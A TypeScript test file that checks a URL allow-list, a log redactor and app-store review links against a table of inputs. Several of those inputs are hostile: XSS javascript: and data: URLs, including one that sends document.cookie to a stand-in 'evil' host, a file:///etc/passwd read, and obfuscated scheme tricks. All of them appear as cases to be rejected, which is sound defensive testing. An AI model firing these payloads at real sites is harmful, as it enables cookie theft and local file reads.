import { describe, expect, it } from 'vitest';
import { addressForLog, externalAddress, storeReviewAddress, webAddress } from './externalLinks';

describe('the address allow-list', () => {
  it.each<[string, string | null, string | null]>([
    // address, as a web page may load it, as another app may get it
    ['https://example.com/a?b=1', 'https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['http://127.0.0.1:8787/res/pages/help.html', 'http://127.0.0.1:8787/res/pages/help.html', 'http://127.0.0.1:8787/res/pages/help.html'],
    ['HTTPS://Example.COM', 'https://example.com/', 'https://example.com/'],
    ['market://details?id=com.example.app', null, 'market://details?id=com.example.app'],
    ['itms-apps://itunes.apple.com/app/id123', null, 'itms-apps://itunes.apple.com/app/id123'],
    ['javascript:alert(document.cookie)', null, null],
    ['JavaScript:alert(1)', null, null],
    ['  javascript:alert(1)', null, null],
    ['java\tscript:alert(1)', null, null],
    ['java\nscript:alert(1)', null, null],
    ['data:text/html,<script>alert(1)</script>', null, null],
    ['file:///etc/passwd', null, null],
    ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', null, null],
    ['vbscript:msgbox(1)', null, null],
    ['blob:https://example.com/1234', null, null],
    ['about:blank', null, null],
    ['tel:+123', null, null],
    ['//example.com/no-scheme', null, null],
    ['/res/pages/help.html', null, null],
    ['http://', null, null],
    ['', null, null],
  ])('%j → web %j, outside %j', (address, web, outside) => {
    expect(webAddress(address)).toBe(web);
    expect(externalAddress(address)).toBe(outside);
  });
});

describe('addressForLog', () => {
  it.each<[string, string]>([
    ['https://user:secret@example.com/path/page?token=abc#frag', 'https://example.com/path/page'],
    ['market://details?id=com.example.app&referrer=tok', 'market://details'],
    ['javascript:fetch("https://evil/?t="+document.cookie)', 'javascript:'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:'],
    ['not an address ?token=abc', '(not an address)'],
    ['weird-scheme:%%%?token=abc', 'weird-scheme:'],
  ])('%j logs as %j', (address, logged) => {
    const line = addressForLog(address);
    expect(line).toBe(logged);
    expect(line).not.toMatch(/token|secret|tok\b|cookie/);
  });
});

describe('storeReviewAddress', () => {
  it.each<['android' | 'ios', boolean, string]>([
    ['android', true, 'market://details?id=com.example%2Fx'],
    ['android', false, 'https://play.google.com/store/apps/details?id=com.example%2Fx'],
    ['ios', true, 'itms-apps://itunes.apple.com/app/idcom.example%2Fx?action=write-review'],
    ['ios', false, 'https://apps.apple.com/app/idcom.example%2Fx?action=write-review'],
  ])('%s (native %s) escapes the server\'s app id', (os, native, expected) => {
    expect(storeReviewAddress(os, 'com.example/x', native)).toBe(expected);
  });
});
